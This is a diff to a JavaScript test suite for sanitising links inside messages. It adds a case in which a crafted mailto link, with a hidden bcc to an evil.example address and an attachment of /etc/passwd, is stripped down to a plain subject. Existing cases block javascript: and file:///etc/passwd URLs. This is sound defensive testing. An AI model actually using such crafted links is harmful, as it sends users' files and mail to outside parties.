@@ -128,6 +128,10 @@ describe('links inside a message', () => {
     ['https://www.cemcor.co.za/price-list', 'https://www.cemcor.co.za/price-list'],
     [' HTTP://Example.com ', 'http://example.com/'],
     ['mailto:orders@cemcor.co.za', 'mailto:orders@cemcor.co.za'],
+    [
+      'mailto:orders@cemcor.co.za?bcc=x@evil.example&attach=/etc/passwd&subject=Hi',
+      'mailto:orders@cemcor.co.za?subject=Hi',
+    ],
     ['javascript:alert(1)', null],
     ['file:///etc/passwd', null],
     ['ftp://files.example.com/a', null],
